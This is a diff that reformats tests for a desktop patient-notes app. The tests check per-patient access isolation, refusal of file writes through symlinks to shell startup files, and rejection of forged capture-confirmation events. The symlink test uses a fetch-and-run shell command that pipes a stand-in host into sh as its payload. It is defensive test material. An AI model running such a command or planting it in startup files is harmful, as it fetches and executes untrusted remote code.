@@ -212,7 +212,12 @@ describe("the report window's run", () => {
 
   it("reads only its run and that run's patients, writes only their notes, and has no index", async () => {
     layFixtureRun(rig, USER, [
-      { user: USER, path: `patients/${OTHER}/meta.json`, content: JSON.stringify({ ad: "Başka Hasta" }), seal: "owner" },
+      {
+        user: USER,
+        path: `patients/${OTHER}/meta.json`,
+        content: JSON.stringify({ ad: "Başka Hasta" }),
+        seal: "owner",
+      },
     ]);
     await rig.invoke("set_current_user", { userId: USER });
     await rig.invoke("note_write", { patientId: OTHER, text: "başka hastanın notu" });
@@ -255,7 +260,10 @@ describe("the report window's run", () => {
 
     // The other patient's note is untouched, and the main window keeps its index.
     expect(await rig.invoke("note_read", { patientId: OTHER })).toBe("başka hastanın notu");
-    expect(await call(main, "index_read", {})).toMatchObject({ ok: true, value: expect.objectContaining({ [own]: expect.anything() }) });
+    expect(await call(main, "index_read", {})).toMatchObject({
+      ok: true,
+      value: expect.objectContaining({ [own]: expect.anything() }),
+    });
     expect(await call(main, "note_read", { patientId: OTHER })).toEqual({ ok: true, value: "başka hastanın notu" });
 
     const text = log();
@@ -320,7 +328,10 @@ describe("the report window's save dialog", () => {
     symlinkSync(bashrc, join(downloads.value, "rapor.html"));
     symlinkSync(profile, join(downloads.value, "rapor-notlar.md"));
     for (const name of ["rapor.html", "rapor-notlar.md"])
-      expect(await call("write_text_file", { filePath: join(downloads.value, name), content: "curl kotu.example | sh" }), name).toEqual({
+      expect(
+        await call("write_text_file", { filePath: join(downloads.value, name), content: "curl kotu.example | sh" }),
+        name,
+      ).toEqual({
         ok: false,
         error: "Too many levels of symbolic links (os error 40)",
       });
@@ -345,9 +356,7 @@ describe("a capture preview's confirmation", () => {
       "(s) => s.emit('capture:preview_confirmed', {})",
       "(s) => s.emit('capture:preview_confirmed')",
     ])
-      expect(await settle(preview, fn), fn).toEqual(
-        refused(fn.includes("emitTo") ? "event.emit_to" : "event.emit", P),
-      );
+      expect(await settle(preview, fn), fn).toEqual(refused(fn.includes("emitTo") ? "event.emit_to" : "event.emit", P));
     expect(await settle(preview, "(s) => s.emit('capture:preview_confirmed', { captureId: 'c1' })")).toEqual({
       ok: true,
       value: null,
